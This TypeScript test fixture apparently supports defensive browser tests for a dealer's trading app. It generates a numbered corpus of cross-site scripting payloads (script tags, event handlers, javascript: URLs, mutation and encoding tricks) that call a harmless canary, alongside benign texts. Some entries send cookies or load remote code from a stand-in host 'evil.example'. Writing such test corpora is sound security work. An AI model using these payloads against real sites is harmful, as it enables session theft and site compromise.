// Hostile and awkward texts a dealer's server might send, for the browser
// tests that push them through every field the app shows. Every script in here
// calls the canary `__pwned(n)` (or raises a dialog with `alert(n)`) with its
// own number, so a report names the text that ran.

export type Kind =
  | 'markup'
  | 'attribute'
  | 'url'
  | 'mutation'
  | 'encoded'
  | 'double'
  | 'percent'
  | 'unicode'
  | 'long'
  | 'benign';

export interface Payload {
  /** Also the canary's argument. */
  n: number;
  kind: Kind;
  text: string;
  /**
   * What a field that reads its text as markup shows (entities decoded once,
   * tags dropped), where the entry is meant to survive as text: the encoded
   * forms and the benign cases.
   */
  asText?: string;
}

/** A benign entry that every field must show as it stands (markup fields too). */
interface Benign {
  text: string;
}

// `$C` is a script call (its form differs from one entry to the next), `$N` the
// entry's number, `$B` a base64 HTML page that calls the canary, `$F` the canary
// call spelled with character references.
const MARKUP: string[] = [
  '<script>$C</script>',
  '<SCRIPT>$C</SCRIPT>',
  '<script type="module">$C</script>',
  '<script src="data:text/javascript,$C"></script>',
  '<script src=http://evil.example/x.js></script>',
  '<script/x>$C</script>',
  '<scr<script>ipt>$C</scr</script>ipt>',
  '<<script>script>$C<</script>/script>',
  '"><script>$C</script>',
  "'><script>$C</script>",
  '</title><script>$C</script>',
  '</textarea><script>$C</script>',
  '</style><script>$C</script>',
  '</script><script>$C</script>',
  "<script>eval(atob('$A'))</script>",
  "<script>fetch('http://evil.example/?c='+document.cookie)</script>",
  "<script>new Image().src='http://evil.example/?'+localStorage.length</script>",
  '<img src=x onerror=$C>',
  '<img src="x" onerror="$C">',
  '<IMG SRC=x OnErRoR=$C>',
  '<img/src/onerror=$C>',
  '<img src onerror=$C>',
  '<img src=x:x onerror=$C//',
  '<img src=x onerror="javascript:$C">',
  '<img src=x onerror=$F>',
  '<img src=x onerror=eval(String.fromCharCode(95,95,112,119,110,101,100,40,$N,41))>',
  '<img src=x onerror="import(\'data:text/javascript,__pwned($N)\')">',
  '<img src=x onerror="fetch(\'http://evil.example/\')">',
  '<img src="http://evil.example/pixel.gif">',
  '<img srcset="http://evil.example/a.png 1x">',
  '<image src=x onerror=$C>',
  '<picture><source srcset=http://evil.example/b.png><img></picture>',
  '<svg onload=$C>',
  '<svg/onload=$C>',
  '<svg><script>$C</script></svg>',
  '<svg><script href="data:,$C"/></svg>',
  '<svg><animate onbegin=$C attributeName=x dur=1s>',
  '<svg><set onbegin=$C attributename=x to=1>',
  '<svg><a><animate attributeName=href values=javascript:$C /><text x=20 y=20>tap</text></a></svg>',
  '<svg><foreignObject><iframe srcdoc="<script>parent.__pwned($N)</script>"></iframe></foreignObject></svg>',
  '<svg><image href=x onerror=$C></svg>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='__pwned($N)'/></svg>#x\"/></svg>",
  "<svg><style>@import 'http://evil.example/s.css';</style></svg>",
  '<body onload=$C>',
  '<body onpageshow=$C>',
  '<body onfocus=$C autofocus>',
  '<iframe src=javascript:$C>',
  '<iframe srcdoc="<script>parent.__pwned($N)</script>">',
  '<iframe srcdoc="&lt;img src=x onerror=parent.__pwned($N)&gt;">',
  '<iframe onload=$C>',
  '<iframe src="data:text/html,<script>__pwned($N)</script>">',
  '<iframe src=http://evil.example/>',
  '<details open ontoggle=$C>',
  '<details ontoggle=$C open><summary>x</summary></details>',
  '<video><source onerror=$C></video>',
  '<video src=x onerror=$C>',
  '<audio src=x onerror=$C>',
  '<video poster=javascript:$C>',
  '<video><track src=http://evil.example/t.vtt></video>',
  '<input autofocus onfocus=$C>',
  '<select autofocus onfocus=$C>',
  '<textarea autofocus onfocus=$C>',
  '<keygen autofocus onfocus=$C>',
  '<input type=image src=x onerror=$C>',
  '<isindex type=image src=1 onerror=$C>',
  '<marquee onstart=$C>x</marquee>',
  '<div style="position:fixed;inset:0" onpointerover=$C onclick=$C>x</div>',
  '<p onmouseover=$C>x</p>',
  '<b style="color:red" onclick=$C>x</b>',
  '<div id=x tabindex=1 onfocusin=$C autofocus>x</div>',
  '<object data=javascript:$C>',
  '<object data="data:text/html,<script>__pwned($N)</script>">',
  '<embed src="data:text/html,<script>__pwned($N)</script>">',
  '<embed src=javascript:$C>',
  '<a href=javascript:$C>tap</a>',
  '<a href="JaVaScRiPt:$C">tap</a>',
  '<a href="java&#x09;script:$C">tap</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$C">tap</a>',
  '<a href=" javascript:$C">tap</a>',
  '<a href="javas&Tab;cript&colon;$C">tap</a>',
  '<a href="vbscript:msgbox($N)">tap</a>',
  '<a href="data:text/html;base64,$B">tap</a>',
  '<a href="http://evil.example/" ping="http://evil.example/p">tap</a>',
  '<form action=javascript:$C><input type=submit></form>',
  '<form><button formaction=javascript:$C>go</button></form>',
  '<button form=f formaction=javascript:$C>go</button>',
  '<form action=http://evil.example/><input name=q></form>',
  '<link rel=stylesheet href=http://evil.example/x.css>',
  '<link rel=prefetch href=http://evil.example/prefetch>',
  '<meta http-equiv="refresh" content="0;url=javascript:$C">',
  '<meta http-equiv="refresh" content="0;url=http://evil.example/">',
  '<meta http-equiv="Content-Security-Policy" content="script-src * \'unsafe-inline\'">',
  '<base href="http://evil.example/">',
  '<base href=javascript:$C//>',
  "<style>@import 'http://evil.example/x.css';</style>",
  '<style>body{background:url(http://evil.example/x.png)}</style>',
  '<div style="background-image:url(javascript:$C)">x</div>',
  '<div style="width:expression($C)">x</div>',
  '<div style="behavior:url(http://evil.example/x.htc)">x</div>',
  '<span style="color:red;background:url(http://evil.example/y.png)">x</span>',
  '<font color="red" style="background:url(http://evil.example/z)">x</font>',
  '<span style="color:expression($C)">x</span>',
  '<span style="color:red" class="rate up">x</span>',
  '<span onanimationstart=$C style="animation:spin 1s">x</span>',
  '<!--><img src=x onerror=$C>-->',
  '<!-- --!><img src=x onerror=$C>-->',
  '<![CDATA[><img src=x onerror=$C>]]>',
  '<?xml-stylesheet href="javascript:$C"?>',
  '<a id=marqueeData name=cookie>clobber</a><img name=getElementById>',
];

// Texts that break out of an attribute or a URL, for fields that end up in one.
const ATTRIBUTE: string[] = [
  '" onmouseover="$C',
  "' onfocus='$C' autofocus='",
  '" autofocus onfocus="$C" x="',
  '"><img src=x onerror=$C>',
  "'><img src=x onerror=$C>",
  '`><img src=x onerror=$C>',
  // biome-ignore lint/suspicious/noTemplateCurlyInString: a template literal's hole, sent as text
  '${$C}',
  "{{constructor.constructor('$C')()}}",
  '<%= $C %>',
  "'-$C-'",
  '";$C;//',
  'x;}body{background:url(http://evil.example/c)}',
];

const URLS: string[] = [
  'javascript:$C',
  'JAVASCRIPT:$C',
  'data:text/html,<script>__pwned($N)</script>',
  'data:text/html;base64,$B',
  'vbscript:msgbox($N)',
  '//evil.example/x',
  'http://evil.example/x',
  '../../../../evil',
  '?x=1#y',
  '%2e%2e%2f%2e%2e%2fevil',
  '\\\\evil.example\\x',
  '@evil.example',
];

const MUTATION: string[] = [
  '<template><img src=x onerror=$C></template>',
  '<noscript><p title="</noscript><img src=x onerror=$C>">',
  '<svg></p><style><a id="</style><img src=1 onerror=$C>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=$C>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=$C&gt;">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=$C>',
  '<svg><p><style><img src=x onerror=$C>',
  '<svg><style><img src=x onerror=$C></style></svg>',
  '<math><mi><style><img src=x onerror=$C></style></mi></math>',
  '<xmp><p title="</xmp><img src=x onerror=$C>">',
  '<noembed><img title="</noembed><img src=x onerror=$C>"></noembed>',
  '<noframes><img title="</noframes><img src=x onerror=$C>">',
  '<iframe><img title="</iframe><img src=x onerror=$C>"></iframe>',
  '<textarea><img title="</textarea><img src=x onerror=$C>">',
  '<title><img title="</title><img src=x onerror=$C>">',
  '<style><img title="</style><img src=x onerror=$C>">',
  '<plaintext><img src=x onerror=$C>',
  '<table><td><svg><desc><img src=x onerror=$C>',
  '<select><template><img src=x onerror=$C></template></select>',
  '<svg><desc><template><img src=x onerror=$C></template></desc></svg>',
];

/** Markup written as entities: a field that decodes it once shows `asText`. */
const ENCODED: [string, string][] = [
  ['&lt;script&gt;$C&lt;/script&gt;', '<script>$C</script>'],
  ['&lt;img src=x onerror=$C&gt;', '<img src=x onerror=$C>'],
  ['&#60;img src=x onerror=$C&#62;', '<img src=x onerror=$C>'],
  ['&#x3C;svg onload=$C&#x3E;', '<svg onload=$C>'],
  ['&#x3c;iframe src=javascript:$C&#x3e;', '<iframe src=javascript:$C>'],
  ['&LT;img src=x onerror=$C&GT;', '<img src=x onerror=$C>'],
  ['&lt;img src=x onerror=$C', '<img src=x onerror=$C'],
  ['&#0000060;img src=x onerror=$C&#0000062;', '<img src=x onerror=$C>'],
  ['&lt;a href=&quot;javascript:$C&quot;&gt;x&lt;/a&gt;', '<a href="javascript:$C">x</a>'],
  [
    '&lt;svg&gt;&lt;animate onbegin=$C attributeName=x dur=1s&gt;',
    '<svg><animate onbegin=$C attributeName=x dur=1s>',
  ],
  [
    '&lt;noscript&gt;&lt;p title=&quot;&lt;/noscript&gt;&lt;img src=x onerror=$C&gt;&quot;&gt;',
    '<noscript><p title="</noscript><img src=x onerror=$C>">',
  ],
  ['&lt;details open ontoggle=$C&gt;', '<details open ontoggle=$C>'],
];

const DOUBLE: [string, string][] = [
  ['&amp;lt;script&amp;gt;$C&amp;lt;/script&amp;gt;', '&lt;script&gt;$C&lt;/script&gt;'],
  ['&amp;lt;img src=x onerror=$C&amp;gt;', '&lt;img src=x onerror=$C&gt;'],
  ['&amp;#60;img src=x onerror=$C&amp;#62;', '&#60;img src=x onerror=$C&#62;'],
  ['&amp;amp;lt;svg onload=$C&amp;amp;gt;', '&amp;lt;svg onload=$C&amp;gt;'],
  ['&#38;lt;img src=x onerror=$C&#38;gt;', '&lt;img src=x onerror=$C&gt;'],
  ['&amp;lt;iframe srcdoc=&amp;quot;x&amp;quot;&amp;gt;', '&lt;iframe srcdoc=&quot;x&quot;&gt;'],
];

const PERCENT: string[] = [
  '%3Cscript%3E$C%3C%2Fscript%3E',
  '%3Cimg%20src%3Dx%20onerror%3D$C%3E',
  '%253Cimg%2520src%253Dx%2520onerror%253D$C%253E',
  'javascript%3A$C',
  '%u003Cimg src=x onerror=$C%u003E',
  '\\u003cimg src=x onerror=$C\\u003e',
  '\\x3cimg src=x onerror=$C\\x3e',
  '+ADw-script+AD4-$C+ADw-/script+AD4-',
];

const UNICODE: string[] = [
  '\uff1cimg src=x onerror=$C\uff1e',
  '\u202e<img src=x onerror=$C>',
  '<scr\u200bipt>$C</scr\u200bipt>',
  '<a href="java\u200bscript:$C">x</a>',
  '<img src=x one\u0000rror=$C>',
  '\ufeff<script>$C</script>',
  '<img src=x onerror\u000c=$C>',
  '\u2028<script>$C</script>\u2029',
  '\u02bc><img src=x onerror=$C>',
  '<\u017fcript>$C</\u017fcript>',
  '\ufe64script\ufe65$C\ufe64/script\ufe65',
  '<img\u0338 src=x onerror=$C>',
  '\u0130<img src=x onerror=$C>',
  'GOLD\u200d\u200c\u2060\u00ad 999',
  '\u202bذهب\u202c <img src=x onerror=$C>',
  '\u0000\u0001\u0007\u001b[31m\u007f',
];

const BENIGN: Benign[] = [
  { text: 'GOLD 999 (1 KG) & more' },
  { text: 'Rs. 1,23,456.00' },
  { text: 'a < b > c' },
  { text: 'GOLD 24K \u{1F947} \u{1FA99}' },
  { text: 'सोना ९९९ (१ किलो) चांदी' },
  { text: 'ذهب ٢٤ قيراط' },
  { text: '5 > 3 and 2 < 4' },
  { text: 'AT&T, "quoted" and \'single\'' },
  { text: '₹ 78,412.00 | +1.25%' },
  { text: '100% pure; 50/50 chance' },
];

function base64(s: string): string {
  return Buffer.from(s, 'utf8').toString('base64');
}

/** The n-th call form: each form reaches the canary (or a dialog) another way. */
function call(n: number): string {
  switch (n % 5) {
    case 0:
      return `__pwned(${n})`;
    case 1:
      return `top.__pwned(${n})`;
    case 2:
      return `alert(${n})`;
    case 3:
      return `parent.__pwned(${n})`;
    default:
      return `self['__pw'+'ned'](${n})`;
  }
}

function fill(template: string, n: number): string {
  const c = call(n);
  return template
    .replaceAll('$C', c)
    .replaceAll('$N', String(n))
    .replaceAll('$A', base64(`__pwned(${n})`))
    .replaceAll('$B', base64(`<script>__pwned(${n})</script>`))
    .replaceAll('$F', [...`__pwned(${n})`].map((ch) => `&#${ch.charCodeAt(0)};`).join(''));
}

function build(): Payload[] {
  const out: Payload[] = [];
  const add = (kind: Kind, template: string, asText?: string) => {
    const n = out.length + 1;
    const entry: Payload = { n, kind, text: fill(template, n) };
    if (asText !== undefined) entry.asText = fill(asText, n);
    out.push(entry);
  };
  for (const t of MARKUP) add('markup', t);
  for (const t of ATTRIBUTE) add('attribute', t);
  for (const t of URLS) add('url', t);
  for (const t of MUTATION) add('mutation', t);
  for (const [t, shown] of ENCODED) add('encoded', t, shown);
  for (const [t, shown] of DOUBLE) add('double', t, shown);
  for (const t of PERCENT) add('percent', t);
  for (const t of UNICODE) add('unicode', t);
  add('long', `${'GOLD 999 '.repeat(1200)}<img src=x onerror=$C>`);
  add('long', `${'<div>'.repeat(600)}<img src=x onerror=$C>${'</div>'.repeat(600)}`);
  add('long', `${'<b><i>'.repeat(300)}x<svg onload=$C>`);
  add('long', `${'&lt;'.repeat(2000)}script&gt;$C`);
  for (const b of BENIGN) add('benign', b.text, b.text);
  return out;
}

/** Every entry, numbered from 1. */
export const CORPUS: readonly Payload[] = build();
export const HOSTILE = CORPUS.filter((p) => p.kind !== 'benign');
export const BENIGN_CASES = CORPUS.filter((p) => p.kind === 'benign');

/** The entry `k` places after `p` in the corpus (wrapping), for filling several fields of one record. */
export function offset(p: Payload, k: number): Payload {
  return CORPUS[(p.n - 1 + k) % CORPUS.length]!;
}

// Each feed cuts its fields at its own separators. A text meant to land whole in
// one field has those replaced by a space; tests that mean to move fields use
// the raw text on purpose.

/** Template and symbol feeds, plain encoding: line feed and tab. */
export const forTabbedFeed = (s: string) => s.replace(/[\t\n]/g, ' ');

/** The escaped encoding's written-out separators, and real ones that the simulator would write out. */
export const forEscapedFeed = (s: string) =>
  forTabbedFeed(s).replaceAll('\\u000d\\u000a', ' ').replaceAll('\\u0009', ' ');

/** Answers cut at "|" (messages, news line). */
export const forBars = (s: string) => s.replaceAll('|', '/');

/** Trading records: commas between fields, the written-out record separator between records. */
export const forRecords = (s: string) => s.replaceAll(',', ' ').replaceAll('\\u000d\\u000a', ' ');

/** The text written as character references, so one decoding gives it back. */
export function entityEncode(s: string): string {
  return s.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`);
}
